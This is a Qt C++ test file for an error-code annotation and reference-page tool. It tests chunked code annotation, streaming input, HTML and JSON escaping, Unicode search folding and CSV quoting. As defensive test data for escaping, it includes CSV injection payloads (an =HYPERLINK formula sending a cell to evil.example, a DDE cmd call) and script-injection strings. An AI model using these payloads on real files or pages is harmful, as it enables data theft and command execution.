#include "codeannotator.h"
#include "codepattern.h"
#include "csvrecord.h"
#include "oxerrtestprocess.h"
#include "oxerrtestsanitizers.h"
#include "oxerrtextrole.h"
#include "referencepage.h"
#include "scriptjson.h"

#include "model/oxerrcodelayout.h"

#include <oxerr/oxerrheaderfileparser.h>

#include <QtCore/QBuffer>
#include <QtCore/QCryptographicHash>
#include <QtCore/QDir>
#include <QtCore/QElapsedTimer>
#include <QtCore/QFile>
#include <QtCore/QHash>
#include <QtCore/QJsonArray>
#include <QtCore/QJsonDocument>
#include <QtCore/QProcess>
#include <QtCore/QRegularExpression>
#include <QtCore/QTemporaryDir>
#include <QtTest/QtTest>

#ifdef Q_OS_UNIX
#include <sys/stat.h>
#endif

namespace {

// The catalogue the annotator is given in its own tests.
QString annotationOf(quint32 code)
{
    // The keys are the full 32-bit values. 0x80400002 has its top bit set, so as a signed number
    // it is 2151677954 - 4294967296 = -2143289342, the form the decimal cases feed in, and 0x2A is
    // the 42 of the short ones.
    static const QHash<quint32, QString> known{
        {0x00300401u, "AXIS_ERR_DRIVE_NOT_READY: Drive not ready"},
        {0x80400002u, "SPINDLE_ERR_PARAMETERS: Spindle parameters are inconsistent"},
        {0x0000002Au, "ANSWER: forty-two"}};
    // A code outside the table gives a null string; the "unknown code" case expects such a code to
    // pass through without a bracket.
    return known.value(code);
}

// The whole output for input fed in pieces of the given size (0: at once).
QByteArray annotated(const QByteArray& input, bool decimal, int piece)
{
    // Each call builds a fresh annotator, because it carries the unfinished end of one piece over
    // to the next and must not carry it into another case.
    OxErrTool::CodeAnnotator annotator(annotationOf, decimal);
    QByteArray out;
    // Size 0 needs its own branch: as a step in the loop below it would never move the position
    // forward.
    if (piece == 0) {
        out += annotator.feed(input);
    } else {
        // mid() stops at the end of the data, so the last piece may be shorter than the others.
        for (int at = 0; at < input.size(); at += piece)
            out += annotator.feed(input.mid(at, piece));
    }
    // finish() gives out what feed() still holds back. For the input "0x00300401" with nothing
    // after it, the annotation can come only here, since until then another digit might have
    // followed.
    return out + annotator.finish();
}

// Builds a string from raw UTF-16 units, so that a NUL or a lone surrogate such as 0xD800 can
// stand in it; the text in an ordinary literal would end at the NUL and cannot hold half a pair.
QString fromUnits(std::initializer_list<char16_t> units)
{
    QString text;
    for (const char16_t unit : units)
        text += QChar(unit);
    return text;
}

using Run = OxErrTest::ProcessRun;

} // namespace

class TestReference : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void annotation_data();
    void annotation();
    void annotationHoldsBackOnlyACode();
    void annotateCommand_data();
    void annotateCommand();
    void annotateFollowsAPipe();
    void annotateFollowsANamedFifo();
    void scriptJson_data();
    void scriptJson();
    void pageTemplate();
    void translatedData();
    void pageCodeLayout();
    void searchFolding_data();
    void searchFolding();
    void searchFoldingOfEveryCodePoint();
    void csv_data();
    void csv();
    void csvTextIsNoFormula_data();
    void csvTextIsNoFormula();
    void csvOfHostileTexts();
    void csvForSpreadsheets_data();
    void csvForSpreadsheets();
    void csvWithSemicolons();
    void pageSourcePaths_data();
    void pageSourcePaths();
    void pattern_data();
    void pattern();
    void commands_data();
    void commands();

private:
    // Runs the tool to its end with the whole input given at the start. A test that must see
    // output while the input is still open cannot use it.
    Run runTool(const QStringList& arguments, const QByteArray& input = QByteArray()) const;

    // Working directory of the runs started by runTool(), and parent of the catalogue folder; it
    // is deleted together with the test object.
    QTemporaryDir m_work;
    // Folder with the compiled example catalogues, handed to the tool as OXHMI_LOCATION_BASE. It
    // is empty until initTestCase() has set it.
    QString m_base;
};

// Compiles every example header into the folder the tool will look codes up in. A failure here
// makes Qt Test pass over the remaining slots, so they never run against half a set of catalogues.
void TestReference::initTestCase()
{
    QVERIFY(m_work.isValid());
    // The copy lets the "dump as CSV" row name the header by its bare file name, relative to the
    // working directory.
    QVERIFY(
        QFile::copy(OXERR_EXAMPLES_DIR "/plc_comm_errors.h", m_work.filePath("plc_comm_errors.h")));
    m_base = m_work.filePath("base");
    QVERIFY(QDir().mkpath(m_base));
    // entryList() returns bare names, which is why the directory is put in front again below.
    for (const QString& header :
         QDir(QStringLiteral(OXERR_EXAMPLES_DIR)).entryList({QStringLiteral("*.h")})) {
        // A new parser for each header, so that nothing parsed from one file can end up in the
        // catalogue of the next.
        OxErrHeaderFileParser converter;
        const QString path = QStringLiteral(OXERR_EXAMPLES_DIR "/") + header;
        QString message;
        QVERIFY2(converter.parseHeaderFile(path, message), qPrintable(message));
        // The catalogue's name comes from the parser, not from the header's file name, so saving
        // must come after parsing.
        QVERIFY2(converter.saveBinaryFile(
                     QDir(m_base).filePath(converter.outputFileBaseName(path) + ".err"), message),
                 qPrintable(message));
    }
}

Run TestReference::runTool(const QStringList& arguments, const QByteArray& input) const
{
    const QStringList locations{QStringLiteral("OXHMI_LOCATION_BASE=") + m_base,
                                QStringLiteral("OXHMI_LOCATION_APPL=") + m_work.filePath("none")};
    return OxErrTest::runProgram(QStringLiteral(OXERR_TOOL_PATH), arguments, m_work.path(),
                                 OxErrTest::programEnvironment(locations), input);
}

void TestReference::annotation_data()
{
    // The columns must be added in the order in which the values are streamed into each row at the
    // end of the function, and with the same types.
    QTest::addColumn<QByteArray>("input");
    QTest::addColumn<bool>("decimal");
    QTest::addColumn<QByteArray>("output");

    // Both strings begin with the space that separates the annotation from the code, so a case can
    // append them directly to the code's digits.
    const QByteArray axis = " [AXIS_ERR_DRIVE_NOT_READY: Drive not ready]";
    const QByteArray spindle = " [SPINDLE_ERR_PARAMETERS: Spindle parameters are inconsistent]";
    struct Case
    {
        const char* name;
        QByteArray input;
        bool decimal;
        QByteArray output;
    };
    // The cases fix where a code begins and ends. Up to eight hex digits count, so nine digits are
    // left alone even if the value would fit, and a letter, digit or underscore on either side
    // makes it part of a word. Literals are split after "\0" and "\xfe" because the escape would
    // otherwise take in the following 0, and those with NUL bytes give their length: 1 + 10 + 1 =
    // 12.
    const QList<Case> cases{
        {"code between words", "error 0x00300401 seen\n", false,
         "error 0x00300401" + axis + " seen\n"},
        {"code at the line end", "error 0x00300401\nnext\n", false,
         "error 0x00300401" + axis + "\nnext\n"},
        {"code at the end of the input", "0x00300401", false, "0x00300401" + axis},
        {"CRLF line", "a=0x00300401\r\nb\r\n", false, "a=0x00300401" + axis + "\r\nb\r\n"},
        {"upper-case X, lower-case digits", "(0X80400002)", false, "(0X80400002" + spindle + ")"},
        {"without leading zeros", "code 0x300401.", false, "code 0x300401" + axis + "."},
        {"two codes on a line", "0x00300401,0x80400002;", false,
         "0x00300401" + axis + ",0x80400002" + spindle + ";"},
        {"inside a word, before", "err0x00300401 x", false, "err0x00300401 x"},
        {"inside a word, after", "0x00300401ms x", false, "0x00300401ms x"},
        {"joined by an underscore", "_0x00300401 0x00300401_", false, "_0x00300401 0x00300401_"},
        {"nine digits", "0x000300401 0x1003004010", false, "0x000300401 0x1003004010"},
        {"0x alone", "0x 0xg", false, "0x 0xg"},
        {"unknown code", "0x00300499 end", false, "0x00300499 end"},
        {"bytes that are not UTF-8",
         "\xff\xfe"
         "0x00300401\xc3(\x80\n",
         false,
         "\xff\xfe"
         "0x00300401" +
             axis + "\xc3(\x80\n"},
        {"NUL bytes",
         QByteArray("\0"
                    "0x00300401\0",
                    12),
         false,
         QByteArray("\0"
                    "0x00300401",
                    11) +
             axis + QByteArray("\0", 1)},
        {"decimal ignored without --decimal", "-2143289342 42", false, "-2143289342 42"},
        {"signed decimal", "rc=-2143289342\n", true, "rc=-2143289342" + spindle + "\n"},
        {"positive decimal", "rc 42.", true, "rc 42 [ANSWER: forty-two]."},
        {"decimal fraction", "3.42 42.5 42", true, "3.42 42.5 42 [ANSWER: forty-two]"},
        {"decimal with a leading zero", "042 0042", true, "042 0042"},
        {"decimal inside a word", "a42 42b x-42", true, "a42 42b x-42"},
        {"unsigned beyond 31 bits", "2151677954", true, "2151677954"},
        {"hex still with --decimal", "0x00300401 -0x00300401", true,
         "0x00300401" + axis + " -0x00300401" + axis},
    };
    for (const Case& c : cases)
        QTest::newRow(c.name) << c.input << c.decimal << c.output;
}

// The output is the same however the input is cut into pieces.
void TestReference::annotation()
{
    QFETCH(QByteArray, input);
    QFETCH(bool, decimal);
    QFETCH(QByteArray, output);
    // Size 1 cuts between all bytes, so each code arrives in fragments. Sizes 2, 3 and 7 put the
    // cuts at other places inside the ten characters of 0x00300401, and 0 is the uncut reference.
    for (const int piece : {0, 1, 2, 3, 7}) {
        const QByteArray result = annotated(input, decimal, piece);
        // The result is reported as hex, since some cases hold NUL bytes or bytes that are no
        // valid text and could not be read in a message.
        QVERIFY2(result == output, qPrintable(QString("pieces of %1: %2")
                                                  .arg(piece)
                                                  .arg(QString::fromLatin1(result.toHex(' ')))));
    }
}

// However long the line, what is fed comes out, less at most the start of
// a code that the next piece may go on.
void TestReference::annotationHoldsBackOnlyACode()
{
    OxErrTool::CodeAnnotator annotator(annotationOf, true);
    // The repeated text is 39 bytes, so a piece has 39 * 1700 = 66300 bytes without a newline; 600
    // rounds make one line of almost 40 million bytes. It mixes two known codes with a seven-digit
    // one that is not in the table.
    const QByteArray piece = QByteArray("x 0x00300401 -2143289342 abc 0x1234567 ").repeated(1700);
    qint64 in = 0;
    qint64 out = 0;
    for (int i = 0; i < 600; ++i) {
        in += piece.size() + 4;
        // The added "0x00" ends every feed in what may be the start of a code. The next piece
        // begins with "x", which shows that it was none, and the held bytes must then come out
        // unchanged.
        out += annotator.feed(piece + "0x00").size();
        QVERIFY2(in - out <= 16 || out > in,
                 qPrintable(QString("%1 bytes held back").arg(in - out)));
    }
}

void TestReference::annotateCommand_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QByteArray>("input");
    QTest::addColumn<QByteArray>("output");
    QTest::addColumn<int>("status");

    // This goes through the tool and the compiled example catalogues, where the spindle parameters
    // error is 0x80400C02, not the 0x80400002 of the small table above. The CRLF and the byte 0xff
    // must survive the way through standard input and output.
    QTest::newRow("standard input")
        << QStringList{"annotate"} << QByteArray("a 0x00300401\r\n\xff 0x80400C02")
        << QByteArray("a 0x00300401 [AXIS_ERR_DRIVE_NOT_READY: Drive "
                      "not ready]\r\n\xff 0x80400C02 "
                      "[SPINDLE_ERR_PARAMETERS: Spindle parameters "
                      "are inconsistent]")
        << 0;
    // A "-" as file name stands for standard input. The numbers are the decimal forms of codes in
    // the examples: 3146753 = 3145728 + 1025 = 0x00300401, and -2143288319 + 4294967296 =
    // 2151678977 = 0x80400401.
    QTest::newRow("decimal") << QStringList{"annotate", "--decimal", "-"}
                             << QByteArray("-2143288319 3146753\n")
                             << QByteArray("-2143288319 [SPINDLE_ERR_SPEED_DEVIATION: Spindle "
                                           "speed out of tolerance, feed stopped] 3146753 "
                                           "[AXIS_ERR_DRIVE_NOT_READY: Drive not ready]\n")
                             << 0;
    // A file that cannot be found gives status 1 and nothing on standard output. The text on
    // standard error is not compared in this test.
    QTest::newRow("missing file") << QStringList{"annotate", "no-such.log"} << QByteArray()
                                  << QByteArray() << 1;
}

void TestReference::annotateCommand()
{
    QFETCH(QStringList, arguments);
    QFETCH(QByteArray, input);
    QFETCH(QByteArray, output);
    QFETCH(int, status);
    const Run run = runTool(arguments, input);
    QCOMPARE(run.outBytes, output);
    QCOMPARE(run.status, status);
}

namespace {

// What the process writes to standard output until size bytes have come, or
// 20 s have passed.
QByteArray outputOf(QProcess& process, int size)
{
    QByteArray got;
    QElapsedTimer timer;
    timer.start();
    while (got.size() < size && timer.elapsed() < 20000) {
        process.waitForReadyRead(1000);
        got += process.readAllStandardOutput();
    }
    return got;
}

} // namespace

// A FIFO given by name (a log piped in with <(...), /dev/stdin) streams as
// standard input does: each line is answered while its writer stays open.
void TestReference::annotateFollowsANamedFifo()
{
#ifndef Q_OS_UNIX
    QSKIP("FIFOs with a name in the file system are Unix's");
#else
    QTemporaryDir work;
    QVERIFY(work.isValid());
    const QString fifo = work.filePath(QStringLiteral("log"));
    QCOMPARE(::mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("OXHMI_LOCATION_BASE"), m_base);
    QProcess process;
    process.setProcessEnvironment(env);
    process.start(QStringLiteral(OXERR_TOOL_PATH), {QStringLiteral("annotate"), fifo});
    QVERIFY(process.waitForStarted());
    // Opens once the tool has opened its end.
    QFile writer(fifo);
    QVERIFY(writer.open(QIODevice::WriteOnly | QIODevice::Unbuffered));
    const QByteArray expected = "0x00300401 [AXIS_ERR_DRIVE_NOT_READY: Drive not ready]\n";
    for (int line = 0; line < 3; ++line) {
        QCOMPARE(writer.write("0x00300401\n"), qint64(11));
        QCOMPARE(outputOf(process, expected.size()), expected);
    }
    writer.close();
    QVERIFY(process.waitForFinished(20000));
    QCOMPARE(process.exitCode(), 0);
#endif
}

// A log that is still being written: each line is answered while the pipe
// stays open, and a line longer than any buffer goes through in bounded
// memory.
void TestReference::annotateFollowsAPipe()
{
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert("OXHMI_LOCATION_BASE", m_base);
    QProcess process;
    process.setProcessEnvironment(env);
    process.start(QStringLiteral(OXERR_TOOL_PATH), {"annotate"});
    QVERIFY(process.waitForStarted());
    const QByteArray expected = "0x00300401 [AXIS_ERR_DRIVE_NOT_READY: Drive not ready]\n";
    for (int line = 0; line < 3; ++line) {
        process.write("0x00300401\n");
        QCOMPARE(outputOf(process, expected.size()), expected);
    }
    // 75 MiB on one line, without a newline: more than twice the bound.
    const QByteArray chunk = QByteArray("abc 0x00300401 ").repeated(1 << 16);
    qint64 written = 0;
    qint64 read = 0;
    const qint64 total = qint64(chunk.size()) * 80;
    [[maybe_unused]] qint64 peakKiB = 0; // measured on Linux only
    while (written < total) {
        process.write(chunk);
        written += chunk.size();
        while (process.bytesToWrite() > 4 * chunk.size()) {
            process.waitForBytesWritten(1000);
            read += process.readAllStandardOutput().size();
        }
        read += process.readAllStandardOutput().size();
#ifdef Q_OS_LINUX
        QFile status(QString("/proc/%1/status").arg(process.processId()));
        if (status.open(QIODevice::ReadOnly)) {
            const QRegularExpression rss("VmHWM:\\s*(\\d+) kB");
            const auto match = rss.match(QString::fromLatin1(status.readAll()));
            if (match.hasMatch())
                peakKiB = match.captured(1).toLongLong();
        }
#endif
    }
    process.closeWriteChannel();
    while (process.state() != QProcess::NotRunning) {
        process.waitForReadyRead(1000);
        read += process.readAllStandardOutput().size();
    }
    read += process.readAllStandardOutput().size();
    QCOMPARE(process.exitCode(), 0);
    const qint64 annotations = total / 15 * (expected.size() - 11);
    QCOMPARE(read, total + annotations);
#ifdef Q_OS_LINUX
    qInfo("peak resident size of the tool: %lld KiB for %lld MiB on one line", peakKiB,
          total >> 20);
#ifdef OXERR_TEST_UNDER_SANITIZER
    QSKIP("a sanitizer's shadow memory and quarantine hide what the tool itself uses");
#endif
    QVERIFY2(peakKiB > 0 && peakKiB < 32 * 1024,
             qPrintable(QString("peak resident size %1 KiB").arg(peakKiB)));
#endif
}

void TestReference::scriptJson_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QByteArray>("json");

    // A null string and an empty one are different values in the output: null here, a pair of
    // quotes in the next row.
    QTest::newRow("null") << QString() << QByteArray("null");
    QTest::newRow("empty") << QString("") << QByteArray("\"\"");
    QTest::newRow("end of script") << QString("</script><script>x()</script>")
                                   << QByteArray("\"\\u003c/script\\u003e\\u003cscript\\u003ex()"
                                                 "\\u003c/script\\u003e\"");
    QTest::newRow("comment and entity")
        << QString("<!-- &amp; -->") << QByteArray("\"\\u003c!-- \\u0026amp; --\\u003e\"");
    QTest::newRow("quote and backslash") << QString("\"\\'") << QByteArray("\"\\\"\\\\'\"");
    // JSON allows these two separators raw, but older JavaScript ends a line at them, so they are
    // expected in escaped form.
    QTest::newRow("line and paragraph separators")
        << QString(QChar(0x2028)) + QChar(0x2029) << QByteArray("\"\\u2028\\u2029\"");
    QTest::newRow("control characters")
        << fromUnits({0x00, 0x01, '\t', '\n', '\r', 0x1F, 0x7F})
        << QByteArray("\"\\u0000\\u0001\\u0009\\n\\u000d\\u001f\\u007f\"");
    // Half a surrogate pair has no UTF-8 form, so it is written as an escape with its own value
    // and not replaced; the same holds for the next three rows.
    QTest::newRow("lone high surrogate")
        << fromUnits({'a', 0xD800, 'b'}) << QByteArray("\"a\\ud800b\"");
    QTest::newRow("lone low surrogate") << fromUnits({0xDC00}) << QByteArray("\"\\udc00\"");
    QTest::newRow("surrogates the wrong way round")
        << fromUnits({0xDC00, 0xD800}) << QByteArray("\"\\udc00\\ud800\"");
    QTest::newRow("high surrogate at the end")
        << fromUnits({'x', 0xDBFF}) << QByteArray("\"x\\udbff\"");
    // The pair joins to 0x10000 + (0x3D << 10) + 0x200 = 0x1F600, whose UTF-8 form is the four
    // bytes f0 9f 98 80.
    QTest::newRow("pair as UTF-8")
        << fromUnits({0xD83D, 0xDE00}) << QByteArray("\"\xf0\x9f\x98\x80\"");
    QTest::newRow("accents as UTF-8")
        << QString("\u00fc\u20ac") << QByteArray("\"\xc3\xbc\xe2\x82\xac\"");
}

void TestReference::scriptJson()
{
    QFETCH(QString, text);
    QFETCH(QByteArray, json);
    const QByteArray written = OxErrTool::scriptJsonString(text);
    QCOMPARE(written, json);
    // The writer class must produce the same bytes for a single text as the free function.
    OxErrTool::ScriptJson writer;
    writer.text(text);
    QCOMPARE(writer.bytes(), json);
    // Valid JSON that reads back as the text, where Qt's reader can hold it.
    if (!text.isNull()) {
        // The string is wrapped in an array because a QJsonDocument has an array or an object at
        // its top.
        QJsonParseError error;
        const QJsonDocument document = QJsonDocument::fromJson("[" + written + "]", &error);
        QCOMPARE(error.error, QJsonParseError::NoError);
        // True when the text holds a surrogate but not the one complete pair used in the table. A
        // new row with another pair, or with that pair beside a lone half, needs a different test
        // here.
        const bool lone =
            std::any_of(text.begin(), text.end(), [](QChar c) { return c.isSurrogate(); }) &&
            !text.contains(fromUnits({0xD83D, 0xDE00}));
        if (!lone)
            QCOMPARE(document.array().at(0).toString(), text);
    }
}

// The page holds its script, style and data as given, allows exactly them,
// and no catalogue string ends an element.
void TestReference::pageTemplate()
{
    OxErrTool::PageModule module;
    module.record.moduleCode = 0x00700000;
    // This name would end the script, style and title elements and open a comment if it reached
    // the page unescaped; the counts below would then be too high.
    module.record.moduleName = "</script></style></title><!--";
    OxErrSubModule sub;
    sub.code = 0x00700400;
    // The name looks like markers for inserted content. It is data, and the comparisons of the
    // page's elements with pageData() fail if anything is filled in at that place.
    sub.name = "@SCRIPT@ @DATA@";
    OxErrSymbolText entry("SYM", "</script><script>alert(1)</script>");
    entry.code = 0x00700401;
    // The keys are offsets: 0x400 for the sub-module within its module and 1 for the entry within
    // the sub-module, which add up to 0x00700000 + 0x400 + 1 = 0x00700401.
    sub.errorCodes.insert(1, entry);
    module.record.subModules.insert(0x400, sub);
    module.file = "dir/<x>.h";

    const QString title = "<Title> & \"quotes\" @DATA@";
    // A second module with the same contents and another code, since the page places the entries
    // of the first module and those of later ones differently.
    OxErrTool::PageModule second = module;
    second.record.moduleCode = 0x00800000;
    const QByteArray page = OxErrTool::referencePage(title, {module, second});
    // The outline, the entries of each module, the script.
    QCOMPARE(page.count("</script>"), 4);
    QCOMPARE(page.count("</style>"), 1);
    QCOMPARE(page.count("</title>"), 1);
    QVERIFY(!page.contains("<!--"));
    // The title is text in HTML and not in a script, so it is escaped with entities, and "@DATA@"
    // in it stays as it is.
    QVERIFY(page.contains("<title>&lt;Title&gt; &amp; &quot;quotes&quot; @DATA@</title>"));

    const OxErrTool::PageData data = OxErrTool::pageData({module, second});
    // Returns what stands between the given opening tag and the next closing script tag. A missing
    // element gives "(missing)", which differs from an empty one in the failure message.
    const auto element = [&page](const QByteArray& open) {
        const int at = page.indexOf(open);
        if (at < 0)
            return QByteArray("(missing)");
        const int from = at + open.size();
        return page.mid(from, page.indexOf("</script>", from) - from);
    };
    QCOMPARE(element("<script type=\"application/json\" id=\"catalogue\">"), data.outline);
    QCOMPARE(data.entries.size(), 2);
    QCOMPARE(element("<script type=\"application/json\" class=\"entries\" data-module=\"0\">"),
             data.entries.at(0));
    QCOMPARE(element("<script type=\"application/json\" class=\"entries\" data-module=\"1\">"),
             data.entries.at(1));
    // 7340032 is 0x00700000 in decimal. The leading null is the place of the language, which this
    // call does not give.
    QVERIFY(data.outline.startsWith("[null,[[7340032,\"\\u003c/script\\u003e\\u003c/style\\u003e"));
    QVERIFY(data.entries.at(0).startsWith("[[1,\"SYM\",\"\\u003c/script\\u003e"));
    // The first module comes before the script, the others after it.
    QVERIFY(page.indexOf("data-module=\"0\"") < page.indexOf("<script>"));
    QVERIFY(page.indexOf("data-module=\"1\"") > page.indexOf("<script>"));

    // The policy's hashes are those of the one script and the one style.
    const auto content = [&page](const QByteArray& open, const QByteArray& close, int from) {
        // The bare tag finds the code and not the data, because the opening tags of the data
        // elements carry attributes.
        const int at = page.indexOf(open, from) + open.size();
        return page.mid(at, page.indexOf(close, at) - at);
    };
    const QByteArray script = content("<script>", "</script>", 0);
    const QByteArray style = content("<style>", "</style>", 0);
    // The lower bounds on both sizes make sure that real content was cut out; hashes of two empty
    // strings would say nothing about the page.
    QVERIFY(script.size() > 1000);
    QVERIFY(style.size() > 100);
    const auto hash = [](const QByteArray& bytes) {
        // A content security policy names an inline block by the Base64 form of the SHA-256 of its
        // exact bytes, in single quotes. One changed blank between the tags gives another hash,
        // and the browser then refuses the block.
        return "'sha256-" + QCryptographicHash::hash(bytes, QCryptographicHash::Sha256).toBase64() +
               "'";
    };
    QVERIFY(page.contains("script-src " + hash(script) + ";"));
    QVERIFY(page.contains("style-src " + hash(style) + ";"));
    QVERIFY(page.contains("default-src 'none'"));
    // The page has to work by itself, so no web address may appear anywhere in it.
    QVERIFY(!page.contains("http://") && !page.contains("https://"));
}

// With a language, each name and text is followed by its translation, null
// where the module has none; without, nothing is added.
void TestReference::translatedData()
{
    OxErrTool::PageModule module;
    module.record.moduleCode = 0x00300000;
    module.record.moduleName = "Axis control";
    OxErrSubModule sub;
    sub.code = 0x00300400;
    sub.name = "Drive interface";
    sub.symbol = "AXIS_SUB_DRIVE";
    OxErrSymbolText ready("AXIS_ERR_DRIVE_NOT_READY", "Drive not ready");
    ready.code = 0x00300401;
    OxErrSymbolText hot("AXIS_ERR_DRIVE_HOT", "Drive <hot>");
    hot.code = 0x00300402;
    sub.errorCodes.insert(1, ready);
    sub.errorCodes.insert(2, hot);
    module.record.subModules.insert(0x400, sub);
    module.translations.insert(
        OxErrTool::PageModule::translationKey(OxErrTextRole::moduleName(), "Axis control"),
        "Achssteuerung");
    module.translations.insert(
        OxErrTool::PageModule::translationKey(OxErrTextRole::errorText(), "Drive not ready"),
        "Antrieb nicht bereit");

    const OxErrTool::PageData plain = OxErrTool::pageData({module});
    QCOMPARE(plain.outline, QByteArray("[null,[[3145728,\"Axis control\",null,null,0,"
                                       "[[1024,\"AXIS_SUB_DRIVE\",\"Drive interface\",0,2]]]]]"));
    QCOMPARE(plain.entries.value(0),
             QByteArray("[[1,\"AXIS_ERR_DRIVE_NOT_READY\",\"Drive not ready\",0,"
                        "2,\"AXIS_ERR_DRIVE_HOT\",\"Drive \\u003chot\\u003e\",0]]"));

    const OxErrTool::PageData translated = OxErrTool::pageData({module}, "de");
    QCOMPARE(translated.outline,
             QByteArray("[\"de\",[[3145728,\"Axis control\",null,null,0,"
                        "[[1024,\"AXIS_SUB_DRIVE\",\"Drive interface\",0,2,null]],"
                        "\"Achssteuerung\"]]]"));
    QCOMPARE(translated.entries.value(0),
             QByteArray("[[1,\"AXIS_ERR_DRIVE_NOT_READY\",\"Drive not ready\",0,"
                        "\"Antrieb nicht bereit\",2,\"AXIS_ERR_DRIVE_HOT\",\"Drive "
                        "\\u003chot\\u003e\",0,null]]"));
}

// The page's script splits codes and finds their keys with what the tool
// writes into the page: the library's own layout.
void TestReference::pageCodeLayout()
{
    const QByteArray page = OxErrTool::referencePage("Title", {});
    QVERIFY(page.contains("<html lang=\"en\" data-code-layout=\"" + OxErrTool::codeLayoutData() +
                          "\" data-search-folding=\"" + OxErrTool::searchFoldingData() + "\">"));
    const QJsonArray layout = QJsonDocument::fromJson(OxErrTool::codeLayoutData()).array();
    QCOMPARE(layout.size(), 4);
    QCOMPARE(quint32(layout.at(0).toDouble()), OxErrCode::ModuleMask);
    QCOMPARE(quint32(layout.at(1).toDouble()), OxErrCode::SubModuleMask);
    QCOMPARE(quint32(layout.at(2).toDouble()), OxErrCode::ErrorKeyMask);
    const QJsonArray ranges = layout.at(3).toArray();
    QCOMPARE(ranges.size(), int(std::size(OxErrCode::WholeCodeKeyRanges)));
    for (int i = 0; i < ranges.size(); ++i) {
        QCOMPARE(quint32(ranges.at(i).toArray().at(0).toDouble()),
                 OxErrCode::WholeCodeKeyRanges[i].first);
        QCOMPARE(quint32(ranges.at(i).toArray().at(1).toDouble()),
                 OxErrCode::WholeCodeKeyRanges[i].last);
    }
}

namespace {

// A text folded as the page's script folds it: decomposed, without marks, in
// lower case, then with the pairs the tool writes into the page applied.
QString foldedAsThePage(const QString& text)
{
    static const QHash<uint, uint> pairs = [] {
        QHash<uint, uint> result;
        for (const QPair<uint, uint>& pair : OxErrTool::foldingApartFromLowerCase())
            result.insert(pair.first, pair.second);
        return result;
    }();
    QString bare;
    for (const QChar c : text.normalized(QString::NormalizationForm_D)) {
        if (!c.isMark())
            bare += c;
    }
    QVector<uint> points = bare.toLower().toUcs4();
    for (uint& point : points)
        point = pairs.value(point, point);
    return QString::fromUcs4(points.constData(), points.size());
}

} // namespace

void TestReference::searchFolding_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("folded");
    QTest::newRow("ASCII") << "Drive NOT Ready"
                           << "drive not ready";
    QTest::newRow("accents go") << QString::fromUtf8("Überström é") << "uberstrom e";
    QTest::newRow("micro sign is mu") << QString::fromUtf8("5 µm") << QString::fromUtf8("5 μm");
    QTest::newRow("final sigma") << QString::fromUtf8("ΟΔΟΣ οδος")
                                 << QString::fromUtf8("οδοσ οδοσ");
    QTest::newRow("long s") << QString::fromUtf8("ſtop") << "stop";
    QTest::newRow("Cherokee folds to capitals")
        << QString::fromUtf8("Ꭰꭰ") << QString::fromUtf8("ᎠᎠ");
    QTest::newRow("Greek symbols") << QString::fromUtf8("ϐϑϕϖϰϱϵ") << QString::fromUtf8("βθφπκρε");
    QTest::newRow("beyond the BMP") << QString::fromUtf8("𐐀𐐨") << QString::fromUtf8("𐐨𐐨");
}

// The page folds a text as find does.
void TestReference::searchFolding()
{
    QFETCH(QString, text);
    QFETCH(QString, folded);
    QCOMPARE(OxErrTool::foldedForSearch(text), folded);
    QCOMPARE(foldedAsThePage(text), folded);
}

// Every character, alone and after a capital, folds the same in the page as
// in find: the pairs leave nothing out.
void TestReference::searchFoldingOfEveryCodePoint()
{
    for (uint c = 0; c <= QChar::LastValidCodePoint; ++c) {
        if (QChar::isSurrogate(c))
            continue;
        const QString text = QStringLiteral("A") + QString::fromUcs4(&c, 1);
        if (foldedAsThePage(text) != OxErrTool::foldedForSearch(text))
            QFAIL(qPrintable(QStringLiteral("U+%1 folds to %2 in the page, to %3 in find")
                                 .arg(c, 4, 16, QLatin1Char('0'))
                                 .arg(foldedAsThePage(text), OxErrTool::foldedForSearch(text))));
    }
}

void TestReference::csv_data()
{
    QTest::addColumn<QStringList>("fields");
    QTest::addColumn<QString>("record");

    QTest::newRow("plain") << QStringList{"0x00300401", "3146753", "Axis"}
                           << "0x00300401,3146753,Axis\r\n";
    QTest::newRow("comma") << QStringList{"a,b", "c"} << "\"a,b\",c\r\n";
    // A field with a quote is put in quotes and each quote inside is doubled, so say "hi" becomes
    // "say ""hi""".
    QTest::newRow("quotes") << QStringList{"say \"hi\""} << "\"say \"\"hi\"\"\"\r\n";
    // A line break of any kind makes the field quoted and is kept byte for byte; only the end of
    // the record is set to CRLF.
    QTest::newRow("line breaks") << QStringList{"a\nb", "c\rd", "e\r\nf"}
                                 << "\"a\nb\",\"c\rd\",\"e\r\nf\"\r\n";
    // Null and empty fields look the same in CSV: nothing between the commas.
    QTest::newRow("null and empty") << QStringList{QString(), "", "x"} << ",,x\r\n";
    QTest::newRow("spaces kept") << QStringList{" a ", "b "} << " a ,b \r\n";
    QTest::newRow("negative number") << QStringList{"-2143288319"} << "-2143288319\r\n";
}

void TestReference::csv()
{
    QFETCH(QStringList, fields);
    QFETCH(QString, record);
    QCOMPARE(OxErrTool::csvRecord(fields), record);
}

void TestReference::csvTextIsNoFormula_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("record");
    QTest::newRow("hyperlink") << QStringLiteral(
                                      "=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")")
                               << QStringLiteral("\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,"
                                                 "\"\"click\"\")\"\r\n");
    QTest::newRow("DDE") << QStringLiteral("=cmd|' /C calc'!A0")
                         << QStringLiteral("'=cmd|' /C calc'!A0\r\n");
    QTest::newRow("plus") << QStringLiteral("+1") << QStringLiteral("'+1\r\n");
    QTest::newRow("minus") << QStringLiteral("-1 V") << QStringLiteral("'-1 V\r\n");
    QTest::newRow("at") << QStringLiteral("@SUM(A1)") << QStringLiteral("'@SUM(A1)\r\n");
    QTest::newRow("tab") << QStringLiteral("\t=1") << QStringLiteral("'\t=1\r\n");
    QTest::newRow("carriage return") << QStringLiteral("\r=1") << QStringLiteral("\"'\r=1\"\r\n");
    QTest::newRow("equals later") << QStringLiteral("a=b") << QStringLiteral("a=b\r\n");
    QTest::newRow("plain") << QStringLiteral("Drive not ready")
                           << QStringLiteral("Drive not ready\r\n");
    QTest::newRow("empty") << QString() << QStringLiteral("\r\n");
}

